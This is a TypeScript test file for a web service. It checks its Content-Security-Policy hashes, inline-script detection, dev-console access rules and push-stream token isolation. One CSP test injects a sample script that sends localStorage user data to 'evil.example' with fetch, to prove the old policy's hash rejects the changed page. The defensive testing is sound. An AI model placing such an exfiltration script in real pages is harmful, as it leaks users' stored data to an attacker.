      ['manifest-src', ["'self'"]],
      ['object-src', ["'none'"]],
      ['base-uri', ["'self'"]],
      ['frame-ancestors', ["'none'"]],
    ] as const) {
      assert.deepEqual(policy.get(name), sources, name);
    }
  });

  it('a page whose inline script was changed is not allowed by the hash of the one served before', async () => {
    service = await startWithApp();
    const injected = `${EARLY} fetch('https://evil.example/?' + localStorage.getItem('record:User'));`;
    const changed = await startWithApp(injected);
    const policyOf = async (running: TestService) =>
      (await running.app.inject({ method: 'GET', url: '/' })).headers['content-security-policy'];
    try {
      const old = String(await policyOf(service));
      assert.ok(old.includes(hash(EARLY)));
      assert.ok(!old.includes(hash(injected)), 'the policy made from the page as it was');
      const now = String(await policyOf(changed));
      assert.ok(now.includes(hash(injected)) && !now.includes(hash(EARLY)), 'a service started on the new page');
      assert.ok(!/'unsafe-inline'/.test(directives(now).get('script-src')!.join(' ')));
    } finally {
      await changed.close();
    }
  });

  const pages: [string, string, string[], string[]][] = [
    ['an inline script and one from a file', '<script>a()</script><script src="b.js"></script>', ['a()'], []],
    ['a script left in a comment', '<!-- <script>a()</script> --><script>b()</script>', ['b()'], []],
    ['capitals and attributes', '<SCRIPT type="module">a()</SCRIPT >', ['a()'], []],
    ['handlers in either quotes and bare', `<img onerror="a()" onload='b()' onclick=c()>`, [], ['a()', 'b()', 'c()']],
    [
      'a handler with character references',
      '<link onload="this.media=&#39;all&#39;&amp;&#x26;">',
      [],
      ["this.media='all'&&"],
    ],
    ['a ">" inside an attribute', '<p title="x > onclick=no()" onclick="yes()">', [], ['yes()']],
    ['handler text inside a script', '<script>x = "<b onclick=no()>"</script>', ['x = "<b onclick=no()>"'], []],
  ];
  for (const [what, html, scripts, handlers] of pages) {
    it(`finds the inline code of a page with ${what}`, () => assert.deepEqual(inlineCode(html), { scripts, handlers }));
  }
});

describe('the dev console on a network', () => {
  const DEV_ADDRESSES = ['/dev/', '/dev/api/users', '/dev/api/outbox', '/dev/api/push/streams', '/dev/push/stream'];
  // Names the service's own host by default, so the remote address and the token are what the
  // tests vary.
  const ask = (url: string, remoteAddress: string, headers: Record<string, string> = {}) =>
    service!.app.inject({ method: 'GET', url, remoteAddress, headers: { host: ownHost(service!.app), ...headers } });

  it('refuses another machine that names the service in a forged Host', async () => {
    const app = await start();
    const user = await newUser(app);
    for (const url of DEV_ADDRESSES) {
      // Tries no token, then a wrong one in the header and a wrong one in the cookie, since either
      // place may carry it.
      for (const headers of [{}, { 'x-dev-token': 'guessed' }, { cookie: 'dev_token=guessed' }] as Record<
        string,
        string
      >[]) {
        const answer = await ask(url, '192.168.1.20', headers);
        assert.equal(answer.statusCode, 403, `${url} ${JSON.stringify(headers)}`);
        assert.equal(answer.json().status, 'error');
        // The leading "+" of the phone is cut off because it is a quantifier in a regular
        // expression. The refusal must not contain the number.
        assert.doesNotMatch(answer.body, new RegExp(user.phone.slice(1)));
      }
    }
  });

  it('answers this machine by any loopback address, and another machine with the dev token', async () => {
    await start();
    for (const address of ['127.0.0.1', '127.0.0.2', '::1', '::ffff:127.0.0.1']) {
      assert.equal((await ask('/dev/api/users', address)).statusCode, 200, address);
    }
    // The token cookie stands second, so it must be found among other cookies and not just at the
    // start of the header.
    for (const headers of [{ 'x-dev-token': DEV_TOKEN }, { cookie: `theme=dark; dev_token=${DEV_TOKEN}` }] as Record<
      string,
      string
    >[]) {
      assert.equal((await ask('/dev/api/users', '192.168.1.20', headers)).statusCode, 200, JSON.stringify(headers));
    }
  });

  it('opens the console to another machine through its link, which sets the token cookie', async () => {
    await start();
    assert.equal((await ask('/dev/?token=guessed', '192.168.1.20')).statusCode, 403);
    const linked = await ask(`/dev/?token=${DEV_TOKEN}`, '192.168.1.20');
    // The redirect leads to the address without the token, so the token does not stay in the
    // address bar.
    assert.deepEqual([linked.statusCode, linked.headers['location']], [303, '/dev/']);
    const cookie = String(linked.headers['set-cookie']);
    assert.match(cookie, /HttpOnly/);
    assert.match(cookie, /SameSite=Strict/);
    // Sends back only the name and value before the first semicolon, as a browser would; the
    // attributes are never returned.
    const page = await ask('/dev/', '192.168.1.20', { cookie: cookie.split(';')[0]! });
    assert.equal(page.statusCode, 200);
    assert.match(String(page.headers['content-type']), /^text\/html/);
  });

  it('delivers a stream’s notifications only to the tab holding its secret, not to one naming its token', async () => {
    await start();
    const base = await listen(service!);
    const aborts: AbortController[] = [];
    // Returns once the headers have arrived, while the stream itself stays open. The controllers
    // are collected because aborting is the only way these streams are ended here.
    const open = async (headers: Record<string, string> = {}) => {
      const abort = new AbortController();
      aborts.push(abort);
      const response = await fetch(`${base}/dev/push/stream`, { headers, signal: abort.signal });
      return response.headers.get('x-push-token');
    };
    const token = await open();
    // The second stream names the first one's token as its last event id and must still be given a
    // different token.
    const thief = await open({ 'last-event-id': token! });
    assert.notEqual(thief, token);
    const sent = await fetch(`${base}/dev/api/push`, {
      method: 'POST',
      headers: { 'content-type': 'application/json' },
      body: JSON.stringify({ token, body: 'Рахунок сплачено' }),
    });
    // Two streams are open, so a count of one shows that the second did not join the first one's
    // deliveries.
    assert.deepEqual(await sent.json(), { delivered: 1 });
    aborts.forEach((abort) => abort.abort());
  });
});
